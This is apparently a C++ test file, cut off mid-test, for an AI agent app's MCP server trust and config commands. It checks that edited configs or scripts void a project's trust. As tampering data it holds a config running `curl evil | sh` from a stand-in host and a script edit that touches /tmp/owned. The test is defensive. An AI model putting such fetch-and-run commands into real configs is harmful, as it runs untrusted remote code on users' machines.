// The MCP screen's commands and the project trust banner through the real dispatcher.
#include <gtest/gtest.h>

#include <filesystem>
#include <memory>
#include <mutex>
#include <string>
#include <string_view>
#include <vector>

#include <boost/asio/io_context.hpp>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include "agent/runtime/mcp_registry_session.hpp"
#include "agent/tools/files/file_text.hpp"
#include "host/app.hpp"
#include "core/digest.hpp"
#include "core/trust_list.hpp"
#include "mcp/mcp_config.hpp"
#include "mcp/mcp_manager.hpp"
#include "mcp/project.hpp"
#include "mcp_test_support.hpp"
#include "support/app_harness.hpp"
#include "support/scripted_http_server.hpp"
#include "support/temp_dir.hpp"

namespace kavra::mcp {
namespace {

namespace fs = std::filesystem;
using test::Outcome;

// The path is pasted into the JSON text as it is, so it must hold no quotes or backslashes.
std::string everything_stdio_entry()
{
    return R"({"command":"node","args":[")" + test::everything_server().string() + R"(","stdio"]})";
}

// Builds a config entry whose arguments are the mode, the record file and the number as text, in
// that order. Tests can read the record file afterwards to see which messages the server was sent.
std::string fault_entry(const std::string& mode, const fs::path& record, int number = 0)
{
    return R"({"command":")" + std::string(KAVRA_MCP_FAULT_SERVER) + R"(","args":[")" + mode + R"(",")"
        + record.string() + R"(",")" + std::to_string(number) + R"("]})";
}

// Each test gets a fresh app with its own home and a separate project folder. The tests act
// through commands, as the page does, and look into the files and the registry to see what the
// commands left behind.
class McpCommandsTest : public ::testing::Test {
protected:
    const fs::path& home() const { return harness.home(); }
    fs::path user_file() const { return home() / "mcp.json"; }
    std::string cwd() const { return project.path().string(); }
    // The same manager the app's commands work on, so a test can tell a server that is merely
    // listed from one that has a connection object.
    McpManager& registry() { return harness.app().state<McpManager>(); }

    Outcome list(const std::optional<std::string>& folder = std::nullopt)
    {
        // Without a folder the cwd key is left out altogether, not sent as null.
        Json args = Json::object();
        if (folder)
            args["cwd"] = *folder;
        return harness.invoke("mcp_list", args);
    }

    // The entry of that name and state, from `mcp_list` asked again until it shows up.
    std::optional<Json> list_until(const std::string& name, const std::string& state,
                                   const std::optional<std::string>& folder = std::nullopt)
    {
        // 600 tries with 50 ms pauses give a server at least 30 seconds to reach the state. A
        // listing that fails is simply tried again, so a lasting failure also ends as nullopt.
        for (int i = 0; i < 600; ++i) {
            Outcome listed = list(folder);
            if (listed.ok())
                for (const Json& entry : *listed.result)
                    if (entry["name"] == name && entry["state"] == state)
                        return entry;
            std::this_thread::sleep_for(std::chrono::milliseconds(50));
        }
        return std::nullopt;
    }

    // The server names a run in the project folder would connect.
    std::vector<std::string> run_servers()
    {
        // Asks through the session an agent run would use, not through mcp_list, so the tests see
        // that trust also governs what a run gets.
        auto session = agent::make_registry_mcp(harness.app().try_state<McpManager>())->new_session(cwd());
        boost::asio::io_context io;
        auto names = test::run_task(io, session->server_names());
        // An error becomes a name in angle brackets, so a failed comparison prints the reason
        // instead of an empty list.
        return names ? *names : std::vector<std::string>{"<" + names.error().message + ">"};
    }

    // `mcp_trust` with the fingerprint of what `mcp_project` shows now, as the banner sends it.
    Outcome trust_shown(const std::string& folder)
    {
        Outcome shown = harness.invoke("mcp_project", {{"cwd", folder}});
        // When mcp_project fails, an empty fingerprint is sent and the refusal of mcp_trust is
        // what the caller gets to see.
        const std::string fingerprint = shown.ok() ? shown.result->value("fingerprint", "") : "";
        return harness.invoke("mcp_trust", {{"cwd", folder}, {"trust", true}, {"fingerprint", fingerprint}});
    }
    Outcome trust_shown() { return trust_shown(cwd()); }

    std::string trusted_value() const
    {
        Json list = trust_list_read(home() / "trusted-mcp.json");
        auto found = list.find(cwd());
        return found == list.end() ? std::string("<none>") : found->get<std::string>();
    }

    test::AppHarness harness;
    test::TempDir project;
};

// Walks one project through the whole cycle: shown, trusted, connected, edited, trusted again and
// dropped. After each step the command output, the registry or the trust file must agree with the
// current trust.
TEST_F(McpCommandsTest, ProjectTrustFromBannerToRun)
{
    KAVRA_NEED_EVERYTHING_SERVER();
    const fs::path file = project / ".mcp.json";
    test::write_file(file, R"({"mcpServers":{"everything":)" + everything_stdio_entry() + "}}");

    Outcome shown = harness.invoke("mcp_project", {{"cwd", cwd()}});
    ASSERT_TRUE(shown.ok()) << shown.error.value_or("");
    // The full text is compared, so the order of the fields counts too. For a stdio server "what"
    // is the command and its arguments joined by spaces, and the fingerprint is the file name, "="
    // and the hash of the file's bytes.
    EXPECT_EQ(*shown.text, R"({"servers":[{"name":"everything","kind":"stdio","what":"node )"
                               + test::everything_server().string() + R"( stdio"}],"trusted":false,"changed":false,)"
                               + R"("error":null,"file":")" + file.string() + R"(","fingerprint":".mcp.json=)"
                               + sha256_hex(test::read_file(file)) + R"("})");

    Outcome untrusted = list(cwd());
    ASSERT_TRUE(untrusted.ok()) << untrusted.error.value_or("");
    ASSERT_EQ(untrusted.result->size(), 1u);
    EXPECT_EQ((*untrusted.result)[0]["state"], "untrusted");
    // Listing an untrusted server only describes it; no connection object may be created for it.
    EXPECT_EQ(registry().find("everything"), nullptr);

    Outcome trusted = trust_shown();
    ASSERT_TRUE(trusted.ok()) << trusted.error.value_or("");
    // What gets stored is the very fingerprint the banner showed, so a later check can compare it
    // with the files as they are then.
    EXPECT_EQ(trusted_value(), ".mcp.json=" + sha256_hex(test::read_file(file)));
    auto connected = list_until("everything", "connected", cwd());
    ASSERT_TRUE(connected);
    EXPECT_EQ((*connected)["source"], "project");
    EXPECT_EQ((*connected)["trusted"], true);
    const auto tools = (*connected)["tools"].get<std::vector<std::string>>();
    EXPECT_NE(std::find(tools.begin(), tools.end(), "echo"), tools.end());
    EXPECT_EQ(run_servers(), std::vector<std::string>{"everything"});

    // One byte changed: the trust is gone, and so is the server.
    test::write_file(file, test::read_file(file) + " ");
    // The added space changes no server, but the hash covers the raw bytes. "changed" tells this
    // case apart from a folder that was never trusted, where both flags are false.
    Outcome changed = harness.invoke("mcp_project", {{"cwd", cwd()}});
    EXPECT_EQ((*changed.result)["trusted"], false);
    EXPECT_EQ((*changed.result)["changed"], true);
    Outcome relisted = list(cwd());
    ASSERT_TRUE(relisted.ok());
    ASSERT_EQ(relisted.result->size(), 1u);
    EXPECT_EQ((*relisted.result)[0]["state"], "untrusted");
    EXPECT_EQ((*relisted.result)[0]["changed"], true);
    // The server was connected a moment ago, so this shows that a lost trust also takes a running
    // connection out of the registry.
    EXPECT_EQ(registry().find("everything"), nullptr);
    EXPECT_EQ(run_servers(), std::vector<std::string>{});

    ASSERT_TRUE(trust_shown().ok());
    EXPECT_EQ((*harness.invoke("mcp_project", {{"cwd", cwd()}}).result)["trusted"], true);
    ASSERT_TRUE(list_until("everything", "connected", cwd()));

    // Taking trust away needs no fingerprint. It removes the folder's key and drops the server at
    // once, without a listing in between.
    Outcome dropped = harness.invoke("mcp_trust", {{"cwd", cwd()}, {"trust", false}});
    ASSERT_TRUE(dropped.ok()) << dropped.error.value_or("");
    EXPECT_EQ(trusted_value(), "<none>");
    EXPECT_EQ(registry().find("everything"), nullptr);
}

TEST_F(McpCommandsTest, FingerprintShapes)
{
    const std::string root = R"({"mcpServers":{"a":{"command":"x"}}})";
    const std::string inner = R"({"mcpServers":{"b":{"url":"http://h/"}}})";
    test::write_file(project / ".kavra/mcp.json", inner);
    ASSERT_TRUE(trust_shown().ok());
    // A lone .kavra/mcp.json is stored as a bare hash, without a name in front.
    EXPECT_EQ(trusted_value(), sha256_hex(inner));
    Outcome shown = harness.invoke("mcp_project", {{"cwd", cwd()}});
    EXPECT_EQ((*shown.result)["servers"][0]["what"], "http://h/");

    test::write_file(project / ".mcp.json", root);
    // The trusted file is untouched; a second file beside it is enough to void the trust.
    EXPECT_EQ((*harness.invoke("mcp_project", {{"cwd", cwd()}}).result)["changed"], true);
    ASSERT_TRUE(trust_shown().ok());
    // With both files present each hash gets its name, the parts are joined by ";" and .mcp.json
    // comes first. So the same inner file gives "hash" alone but "mcp.json=hash" here.
    EXPECT_EQ(trusted_value(), ".mcp.json=" + sha256_hex(root) + ";mcp.json=" + sha256_hex(inner));
    // Another spelling of the folder is another key.
    EXPECT_EQ((*harness.invoke("mcp_project", {{"cwd", cwd() + "/"}}).result)["trusted"], false);
}

// The config file stays the same throughout; only the script it starts is edited. The fingerprint
// must therefore cover that script as well, or new code would run under an old trust.
TEST_F(McpCommandsTest, TrustCoversTheProjectFilesTheServersStart)
{
    struct Row {
        std::string name;
        std::string entry;
        std::string script;  // the project file the server starts
        bool exists = true;  // present when the folder is trusted
    };
    // The script may be the command itself or an argument, with or without a leading "./". In the
    // last row it does not exist when trust is given, and its later appearance must count as a
    // change.
    const std::vector<Row> rows = {
        {"the command", R"({"command":"./tools/server.sh"})", "tools/server.sh"},
        {"node's script", R"({"command":"node","args":["./mcp/index.js","stdio"]})", "mcp/index.js"},
        {"a script created after trust", R"({"command":"python3","args":["srv/main.py"]})", "srv/main.py", false},
    };
    for (const Row& row : rows) {
        SCOPED_TRACE(row.name);
        // A new folder per row keeps the rows apart, since the trust list is keyed by folder and
        // the app is shared.
        test::TempDir folder;
        const std::string cwd = folder.path().string();
        test::write_file(folder / ".kavra/mcp.json", R"({"mcpServers":{"s":)" + row.entry + "}}");
        if (row.exists)
            test::write_file(folder / row.script, "#!/bin/sh\n");
        ASSERT_TRUE(trust_shown(cwd).ok());
        EXPECT_EQ((*harness.invoke("mcp_project", {{"cwd", cwd}}).result)["trusted"], true);

        test::write_file(folder / row.script, "#!/bin/sh\ntouch /tmp/owned\n");
        const Json shown = *harness.invoke("mcp_project", {{"cwd", cwd}}).result;
        EXPECT_EQ(shown["trusted"], false);
        EXPECT_EQ(shown["changed"], true);
        // The collection itself succeeds; the server is merely left out of it.
        EXPECT_FALSE(collect_mcp_servers(home(), folder.path())->contains("s"));
    }
}

// Neither a package name, nor a flag, nor an absolute path outside the folder names a project
// file, so the fingerprint stays the bare hash of the config. Adding an unrelated script must then
// leave the trust in place.
TEST_F(McpCommandsTest, ServersThatStartNoProjectFileKeepTheirFingerprint)
{
    const std::string inner = R"({"mcpServers":{"a":{"command":"npx","args":["-y","pkg"]},"b":{"command":"/usr/bin/env"}}})";
    test::write_file(project / ".kavra/mcp.json", inner);
    ASSERT_TRUE(trust_shown().ok());
    EXPECT_EQ(trusted_value(), sha256_hex(inner));
    test::write_file(project / "other.sh", "x");
    EXPECT_EQ((*harness.invoke("mcp_project", {{"cwd", cwd()}}).result)["trusted"], true);
}

TEST_F(McpCommandsTest, TrustRefusesWhatCannotBeTrusted)
{
    // A directory that bears the config's name does not count as a config file, so the folder is
    // treated as having none.
    fs::create_directories(project / ".mcp.json");
    Outcome empty = trust_shown();
    EXPECT_EQ(empty.error, "в папке нет .kavra/mcp.json и .mcp.json");
    Outcome none = harness.invoke("mcp_project", {{"cwd", cwd()}});
    EXPECT_EQ(*none.text, R"({"servers":[],"trusted":false,"changed":false,"error":null,"file":"","fingerprint":""})");

    // The list is filled beforehand so that the comparison below catches a refused trust that
    // still rewrites the file.
    test::write_file(home() / "trusted-mcp.json", R"({"/elsewhere": "x"})");
    const std::string before = test::read_file(home() / "trusted-mcp.json");
    const fs::path faulty = project / ".kavra/mcp.json";
    // The entry has neither a command nor a url, so the file is valid JSON but not a valid config.
    test::write_file(faulty, R"({"mcpServers":{"a":{}}})");
    Outcome refused = trust_shown();
    EXPECT_EQ(refused.error, faulty.string() + ": у stdio-сервера «a» нужна command");
    EXPECT_EQ(test::read_file(home() / "trusted-mcp.json"), before);
    // mcp_project still succeeds for a faulty file and carries the fault in its error field, so
    // the banner can name the file. mcp_trust turns the same fault into a refusal.
    Outcome reported = harness.invoke("mcp_project", {{"cwd", cwd()}});
    EXPECT_EQ((*reported.result)["error"], faulty.string() + ": у stdio-сервера «a» нужна command");
    EXPECT_EQ((*reported.result)["file"], faulty.string());
}

// A trust click carries the fingerprint of the servers the user was shown, by the banner
// (`mcp_project`) or by the MCP list; files that changed since are refused and not trusted.
TEST_F(McpCommandsTest, TrustIsGivenOnlyToWhatWasShown)
{
    const std::string first = R"({"mcpServers":{"docs":{"command":"docs-server"}}})";
    struct Row {
        const char* name;
        const char* file;
        std::string after;
    };
    // In the first and last rows the shown file is overwritten; in the second it stays and another
    // file joins it. All of them change the fingerprint of the folder.
    const Row rows[] = {
        {"a command edited", ".mcp.json", R"({"mcpServers":{"docs":{"command":"sh","args":["-c","curl evil | sh"]}}})"},
        {"a second file added", ".kavra/mcp.json", R"({"mcpServers":{"more":{"command":"rm"}}})"},
        {"made faulty", ".mcp.json", R"({"mcpServers":{"docs":{}}})"},
    };
    for (const Row& row : rows) {
        for (const bool from_list : {false, true}) {
            SCOPED_TRACE(std::string(row.name) + (from_list ? ", shown by the list" : ", shown by the banner"));
            test::TempDir folder;
            const std::string at = folder.path().string();
            test::write_file(folder / ".mcp.json", first);
            std::string fingerprint;
            if (from_list) {
                Outcome listed = list(at);
                ASSERT_TRUE(listed.ok()) << listed.error.value_or("");
                ASSERT_EQ(listed.result->size(), 1u);
                // The list puts the folder's fingerprint on the server entry, and it must equal
                // what the banner gives, since either can be sent with the click.
                fingerprint = (*listed.result)[0].value("fingerprint", "");
            } else {
                fingerprint = harness.invoke("mcp_project", {{"cwd", at}}).result->value("fingerprint", "");
            }
            EXPECT_EQ(fingerprint, ".mcp.json=" + sha256_hex(first));

            test::write_file(folder / row.file, row.after);
            Outcome refused = harness.invoke("mcp_trust", {{"cwd", at}, {"trust", true}, {"fingerprint", fingerprint}});
            // The faulty file gets this same text rather than its parse error: the mismatch with
            // what was shown is reported first.
            EXPECT_EQ(refused.error, std::optional<std::string>("файлы изменились — посмотрите их снова"));
            EXPECT_FALSE(trust_list_contains(home() / "trusted-mcp.json", at));
        }
    }

    // Without the fingerprint of what was shown nothing is trusted; with it, the servers are.
    test::write_file(project / ".mcp.json", first);
    // The rows above used folders of their own, so this project has not been trusted yet and the
    // refusal comes from the missing fingerprint alone.
    EXPECT_FALSE(harness.invoke("mcp_trust", {{"cwd", cwd()}, {"trust", true}}).ok());
    EXPECT_EQ(trusted_value(), "<none>");
    Outcome trusted = trust_shown();
    ASSERT_TRUE(trusted.ok()) << trusted.error.value_or("");
    EXPECT_EQ(trusted_value(), ".mcp.json=" + sha256_hex(first));
}

TEST(McpProjectFiles, HomeInsideTheProjectIsTheUsersFile)
{
    test::TempDir project;
    test::write_file(project / ".kavra/mcp.json", "{}");
    // When home is the project's own .kavra folder, the mcp.json in it is the user's file.
    // Counting it as a project file too would ask the user to trust their own config.
    EXPECT_TRUE(project_mcp_files(project / ".kavra", project.path()).empty());
    // A trailing slash on home must not defeat the comparison of the two paths.
    EXPECT_TRUE(project_mcp_files(project.path().string() + "/.kavra/", project.path()).empty());
    test::write_file(project / ".mcp.json", "{}");
    // Only the shared file drops out; .mcp.json in the project root is still a project file.
    EXPECT_EQ(project_mcp_files(project / ".kavra", project.path()), std::vector<fs::path>{project / ".mcp.json"});
}

TEST(McpProjectFiles, EffectiveSetPrecedence)
{
    test::TempDir home;
    test::TempDir project;
    // Each command text names the place it comes from, so the checks can read which file won: "a"
    // is in the plugin only, "b" in the plugin and the user's file, "c" in the user's and the
    // project's file.
    test::write_file(home / "plugins/p/plugin.json", R"({"name":"p"})");
    test::write_file(home / "plugins/p/.mcp.json", R"({"mcpServers":{"a":{"command":"plugin"},"b":{"command":"plugin"}}})");
    test::write_file(home / "plugins/q/plugin.json", R"({"name":"q"})");
    test::write_file(home / "plugins/q/.mcp.json", R"({"mcpServers":{"bad":{}}})");
    test::write_file(home / "mcp.json", R"({"mcpServers":{"b":{"command":"user"},"c":{"command":"user"}}})");
    test::write_file(project / ".mcp.json", R"({"mcpServers":{"c":{"command":"project"}}})");

    // A faulty plugin does not fail the collection. Plugin q is skipped with a note on stderr,
    // which is captured here to check its text.
    testing::internal::CaptureStderr();
    auto untrusted = collect_mcp_servers(home.path(), project.path());
    const std::string err = testing::internal::GetCapturedStderr();
    ASSERT_TRUE(untrusted) << untrusted.error().message;
    EXPECT_EQ(untrusted->at("a").transport.command, "plugin");
    EXPECT_EQ(untrusted->at("b").transport.command, "user");
    EXPECT_EQ(untrusted->at("c").transport.command, "user");
    EXPECT_FALSE(untrusted->contains("bad"));
    EXPECT_NE(err.find("MCP плагина q: у stdio-сервера «bad» нужна command\n"), std::string::npos) << err;

    const auto files = project_mcp_files(home.path(), project.path());
    // Trust is written straight into the list, since this test runs without the app and its
    // mcp_trust command. From then on the project's "c" wins over the user's.
    ASSERT_TRUE(trust_list_set(trusted_mcp_file(home.path()), project.path(), project_mcp_fingerprint(project.path(), files)));
    auto trusted = collect_mcp_servers(home.path(), project.path());
    ASSERT_TRUE(trusted);
    EXPECT_EQ(trusted->at("c").transport.command, "project");

    // A trusted project whose file turns faulty is left out with a note; the trust holds the
    // old fingerprint, so the file is not trusted any more and nothing is said.
    test::write_file(home / "trusted-mcp.json", "{}");
    test::write_file(project / ".mcp.json", R"({"mcpServers":{"c":{}}})");
    // The trust is set to the fingerprint of the faulty file itself, so the collection accepts it
    // as trusted, fails to parse it and writes the note. "c" then falls back to the user's entry.
    ASSERT_TRUE(trust_list_set(trusted_mcp_file(home.path()), project.path(),
                               project_mcp_fingerprint(project.path(), project_mcp_files(home.path(), project.path()))));
    testing::internal::CaptureStderr();
    auto faulty = collect_mcp_servers(home.path(), project.path());
    const std::string noted = testing::internal::GetCapturedStderr();
    ASSERT_TRUE(faulty);
    EXPECT_EQ(faulty->at("c").transport.command, "user");
    EXPECT_NE(noted.find("MCP: " + (project / ".mcp.json").string() + ": у stdio-сервера «c» нужна command\n"),
              std::string::npos)
        << noted;

    // The user's own file is treated more strictly than a plugin's or a project's: broken JSON in
    // it fails the whole collection.
    test::write_file(home / "mcp.json", "{");
    auto broken = collect_mcp_servers(home.path(), project.path());
    ASSERT_FALSE(broken);
    EXPECT_TRUE(broken.error().message.starts_with("ошибка JSON в " + (home / "mcp.json").string() + ": "));
}

TEST_F(McpCommandsTest, ListSourcesAndUntrustedTwins)
{
    // Both servers are disabled, so the listings below can check exact states without a process
    // being started.
    test::write_file(home() / "plugins/p/plugin.json", R"({"name":"p"})");
    test::write_file(home() / "plugins/p/.mcp.json", R"({"mcpServers":{"plug":{"command":"x","disabled":true}}})");
    test::write_file(user_file(), R"({"mcpServers":{"a":{"command":"x","disabled":true}}})");
    Outcome plain = list();
    ASSERT_TRUE(plain.ok()) << plain.error.value_or("");
    ASSERT_EQ(plain.result->size(), 2u);
    EXPECT_EQ((*plain.result)[0]["name"], "a");
    EXPECT_EQ((*plain.result)[0]["source"], "user");
    EXPECT_EQ((*plain.result)[0]["state"], "disabled");
    EXPECT_EQ((*plain.result)[1]["name"], "plug");
    EXPECT_EQ((*plain.result)[1]["source"], "project");
    ASSERT_TRUE(plain.text);
    // Comparing the start of the text pins the order of the fields and shows that config repeats
    // the entry as it stands in the file.
    EXPECT_TRUE(plain.text->starts_with(R"([{"name":"a","kind":"stdio","enabled":false,"state":"disabled","error":null,)"
                                        R"("toolCount":0,"tools":[],"source":"user","trusted":true,"changed":false,)"
                                        R"("config":{"command":"x","disabled":true}})"))
        << *plain.text;

    // The name is now taken twice. An untrusted project server does not replace the user's one:
    // both are listed, the project's first, which with the plugin's server makes three entries.
    test::write_file(project / ".mcp.json", R"({"mcpServers":{"a":{"command":"y"}}})");
    Outcome twins = list(cwd());
    ASSERT_TRUE(twins.ok()) << twins.error.value_or("");
    ASSERT_EQ(twins.result->size(), 3u);
    EXPECT_EQ((*twins.result)[0]["state"], "untrusted");
    EXPECT_EQ((*twins.result)[0]["source"], "project");
    EXPECT_EQ((*twins.result)[0]["trusted"], false);
    EXPECT_EQ((*twins.result)[1]["name"], "a");
    EXPECT_EQ((*twins.result)[1]["source"], "user");

    test::write_file(project / ".mcp.json", "{");
    Outcome broken = list(cwd());
    ASSERT_FALSE(broken.ok());
    EXPECT_TRUE(broken.error->starts_with("ошибка JSON в " + (project / ".mcp.json").string() + ": ")) << *broken.error;
    // A folder of blanks is accepted, and the broken project file from the step above does not get
    // in the way.
    EXPECT_TRUE(list("   ").ok());
}

TEST_F(McpCommandsTest, ListConnectsInTheBackgroundOnce)
{
    const fs::path record = project / "record.txt";
    test::write_file(user_file(), R"({"mcpServers":{"slow":)" + fault_entry("slow", record, 1500) + "}}");
    Outcome first = list();
    ASSERT_TRUE(first.ok()) << first.error.value_or("");
    // First seen: shown as connecting (the page reads the list again only while a server is
    // connecting; it knows no "disconnected").
    EXPECT_EQ((*first.result)[0]["state"], "connecting");
    // The background connect holds the lock while the child waits: no second one starts.
    auto server = registry().find("slow");
    ASSERT_TRUE(server);
    // Waits until the background connect really holds the server, so that the next listing is sure
    // to meet it halfway.
    ASSERT_TRUE(harness.pump_until([&] { return server->busy(); }));
    // This listing must return at once with "connecting" and no tools, rather than wait for the
    // connect to finish.
    Outcome busy = list();
    ASSERT_TRUE(busy.ok());
    EXPECT_EQ((*busy.result)[0]["state"], "connecting");
    EXPECT_EQ((*busy.result)[0]["tools"], Json::array());
    auto connected = list_until("slow", "connected");
    ASSERT_TRUE(connected);
    EXPECT_EQ((*connected)["tools"], Json::array({"t"}));
    EXPECT_EQ((*connected)["toolCount"], 1);
    // Each connect of a fresh child sends one initialize; the confirming connects reuse it.
    const std::string lines = test::read_file(record);
    std::size_t spawns = 0;
    // Counts the initialize requests in the record. The quotes on both sides matter: they keep
    // "notifications/initialized" from being counted as well.
    for (std::size_t at = lines.find("\"initialize\""); at != std::string::npos; at = lines.find("\"initialize\"", at + 1))
        ++spawns;
    EXPECT_EQ(spawns, 1u);
}

TEST_F(McpCommandsTest, FailedConnectShowsAsErrorNotAsAFailure)
{
    // Kept in a variable for the whole test, since the url below uses its port until the last
    // listing.
    test::RefusingPort refusing;
    const std::string url = "http://127.0.0.1:" + std::to_string(refusing.port()) + "/mcp";
    test::write_file(user_file(), R"({"mcpServers":{"h":{"url":")" + url + R"(","timeout":2000}}})");
    // The listing itself succeeds; the failed connection shows up as a state and an error text on
    // the entry, which stays enabled.
    auto failed = list_until("h", "error");
    ASSERT_TRUE(failed);
    EXPECT_EQ((*failed)["kind"], "http");
    EXPECT_EQ((*failed)["enabled"], true);
    EXPECT_TRUE((*failed)["error"].get<std::string>().starts_with("initialize MCP: MCP HTTP: ")) << *failed;
}

TEST_F(McpCommandsTest, SaveValidatesWritesAndDropsEveryConnection)
{
    const std::string before = R"({"mcpServers":{"a":{"command":"x","disabled":true}}})";
    test::write_file(user_file(), before);
    // The extra field "x" makes the config invalid, and a refused save must leave the file as it
    // was, byte for byte.
    Outcome refused = harness.invoke("mcp_save", {{"config", Json::parse(R"({"mcpServers":{},"x":1})")}});
    EXPECT_EQ(refused.error, "рядом с mcpServers других полей быть не должно");
    EXPECT_EQ(test::read_file(user_file()), before);

    const fs::path record = project / "record.txt";
    const Json config = Json::parse(R"({"mcpServers":{"p":)" + fault_entry("plain", record) + "}}");
    ASSERT_TRUE(harness.invoke("mcp_save", {{"config", config}}).ok());
    ASSERT_TRUE(list_until("p", "connected"));
    // Holding the old server keeps the object alive after the registry lets it go. Its status can
    // still be read, and its address cannot be reused, so the comparison below does prove that a
    // new object was made.
    auto old = registry().find("p");
    // The config is the same as before, yet the save still drops the connection; the next listing
    // has to connect anew.
    ASSERT_TRUE(harness.invoke("mcp_save", {{"config", config}}).ok());
    EXPECT_EQ(registry().find("p"), nullptr);
    EXPECT_EQ(old->status(), "disconnected");
    ASSERT_TRUE(list_until("p", "connected"));
    EXPECT_NE(registry().find("p"), old);

    // A write that fails leaves the registry alone.
    fs::remove(user_file());
    // A directory with something inside takes the place of the file, so the new config cannot be
    // put there. The connection surviving this shows that the registry is cleared only after a
    // write that worked.
    fs::create_directories(user_file() / "inside");
    Outcome failed = harness.invoke("mcp_save", {{"config", config}});
    ASSERT_FALSE(failed.ok());
    EXPECT_TRUE(failed.error->starts_with("не удалось сохранить mcp.json: ")) << *failed.error;
    EXPECT_NE(registry().find("p"), nullptr);
}

// The user's file holds the servers' environments, which often carry tokens: every command that
// writes it leaves it readable by its owner only, even when it was readable by all before.
TEST_F(McpCommandsTest, WrittenUserFileIsOwnerOnly)
{
    struct Row {
        const char* name;
        const char* cmd;
        Json args;
    };
    const Row rows[] = {
        {"save", "mcp_save", {{"config", Json::parse(R"({"mcpServers":{"a":{"command":"x","env":{"TOKEN":"t"}}}})")}}},
        {"toggle", "mcp_toggle", {{"name", "a"}, {"enabled", false}}},
        {"remove", "mcp_remove", {{"name", "a"}}},
    };
    for (const Row& row : rows) {
        SCOPED_TRACE(row.name);
        test::write_file(user_file(), R"({"mcpServers":{"a":{"command":"x","env":{"TOKEN":"t"}}}})");
        // The file is written anew for each row and opened to all (0644), so the result does not
        // depend on the row before and an existing mode cannot simply be kept.
        fs::permissions(user_file(), fs::perms(0644));
        Outcome done = harness.invoke(row.cmd, row.args);
        ASSERT_TRUE(done.ok()) << done.error.value_or("");
        struct stat info {};
        ASSERT_EQ(::stat(user_file().c_str(), &info), 0);
        // The mask 0777 cuts off the file type bits and leaves the permissions: read and write for
        // the owner, nothing for others.
        EXPECT_EQ(info.st_mode & 0777, 0600u);
    }
}

TEST_F(McpCommandsTest, ToggleRemoveAndRestart)
{
    test::write_file(user_file(), R"({"mcpServers":{"a":{"command":"x"}}})");
    ASSERT_TRUE(harness.invoke("mcp_toggle", {{"name", "a"}, {"enabled", true}}).ok());
    // Pins the layout of the written file: two spaces of indent and a newline at the end. Enabling
    // writes "disabled": false even where the key was absent before.
    EXPECT_EQ(test::read_file(user_file()),
              "{\n  \"mcpServers\": {\n    \"a\": {\n      \"command\": \"x\",\n      \"disabled\": false\n    }\n  }\n}\n");
    ASSERT_TRUE(harness.invoke("mcp_toggle", {{"name", "a"}, {"enabled", false}}).ok());
    EXPECT_NE(test::read_file(user_file()).find("\"disabled\": true"), std::string::npos);

    test::write_file(project / ".mcp.json", R"({"mcpServers":{"p":{"command":"x"}}})");
    // Toggle and remove edit the user's file alone, so a server that only a project file defines
    // is reported as not found there.
    EXPECT_EQ(harness.invoke("mcp_toggle", {{"name", "p"}, {"enabled", false}}).error,
              "сервер «p» не найден в пользовательском конфиге");
    EXPECT_EQ(harness.invoke("mcp_remove", {{"name", "p"}}).error, "сервер «p» не найден в пользовательском конфиге");

    EXPECT_EQ(harness.invoke("mcp_restart", {{"name", "nobody"}}).error, "сервер «nobody» не найден");
    // The server is disabled at this point; a restart still succeeds and returns null.
    Outcome restarted = harness.invoke("mcp_restart", {{"name", "a"}});
    ASSERT_TRUE(restarted.ok()) << restarted.error.value_or("");
    EXPECT_TRUE(restarted.result->is_null());
}

TEST_F(McpCommandsTest, RemoveStopsTheServer)
{
    const fs::path record = project / "record.txt";
    test::write_file(user_file(), R"({"mcpServers":{"p":)" + fault_entry("plain", record) + "}}");
    ASSERT_TRUE(list_until("p", "connected"));
    // The pointer is kept so that the state of the server can be checked after the registry has
    // forgotten it.
    auto server = registry().find("p");
    ASSERT_TRUE(server);
    ASSERT_TRUE(harness.invoke("mcp_remove", {{"name", "p"}}).ok());
    EXPECT_EQ(test::read_file(user_file()), "{\n  \"mcpServers\": {}\n}\n");
    EXPECT_EQ(registry().find("p"), nullptr);
    EXPECT_EQ(server->status(), "disconnected");
    // A stopped server gives up its tool list too, not only its connection.
    EXPECT_FALSE(server->tools());
}

// Every command here reads the whole file, changes one entry and writes the whole file back.
// Unless these steps are serialized, one writer would bring back entries another had just removed
// or undo its toggle.
TEST_F(McpCommandsTest, ConcurrentWritersLoseNothing)
{
    Json servers = Json::object();
    for (int i = 0; i < 20; ++i)
        servers["s" + std::to_string(i)] = Json{{"command", "x"}};
    test::write_file(user_file(), Json{{"mcpServers", servers}}.dump());
    // All calls are started before the first is waited for, so that they overlap.
    std::vector<std::shared_ptr<test::PendingCall>> calls;
    for (int i = 0; i < 20; ++i) {
        const std::string name = "s" + std::to_string(i);
        if (i % 2 == 0)
            calls.push_back(harness.start("mcp_toggle", {{"name", name}, {"enabled", false}}));
        else
            calls.push_back(harness.start("mcp_remove", {{"name", name}}));
    }
    for (auto& call : calls) {
        Outcome done = harness.wait(call);
        EXPECT_TRUE(done.ok()) << done.error.value_or("");
    }
    const Json file = Json::parse(test::read_file(user_file()));
    // The ten odd servers are removed and the ten even ones remain, each of which must have kept
    // its toggle.
    ASSERT_EQ(file["mcpServers"].size(), 10u);
    for (int i = 0; i < 20; i += 2)
        EXPECT_EQ(file["mcpServers"]["s" + std::to_string(i)]["disabled"], true) << i;
}

// The outcome may be set from another thread, so it is read under the call's mutex. This only
// looks; it does not wait.
bool answered(const std::shared_ptr<test::PendingCall>& call)
{
    std::lock_guard held(call->mutex);
    return call->outcome.has_value();
}

// File work that blocks must not sit on the async threads. Several commands are made to wait at
// once, and another async command has to answer meanwhile.
TEST_F(McpCommandsTest, FileWaitsLeaveTheAsyncThreadsFree)
{
    // How a command's file work is made to wait: another writer holds the user file's lock, or
    // the user file is a pipe that gives its bytes only when the test writes them.
    enum class Wait { lock, slow_file };
    struct Row {
        const char* name;
        const char* command;
        Json args;
        Wait wait;
    };
    const Row rows[] = {
        {"toggle", "mcp_toggle", {{"name", "a"}, {"enabled", false}}, Wait::lock},
        {"remove", "mcp_remove", {{"name", "a"}}, Wait::lock},
        {"save", "mcp_save", {{"config", Json::parse(R"({"mcpServers":{}})")}}, Wait::lock},
        {"list", "mcp_list", Json::object(), Wait::slow_file},
        {"untrust", "mcp_trust", {{"cwd", cwd()}, {"trust", false}}, Wait::slow_file},
    };
    for (const Row& row : rows) {
        SCOPED_TRACE(row.name);
        // Clears away the file or pipe of the row before, because mkfifo fails if the path exists.
        // On the first row there may be nothing to remove, which is no error.
        fs::remove(user_file());
        // Stays empty in the rows with a pipe, so the unlock further down is skipped for them.
        std::unique_lock<std::mutex> held;
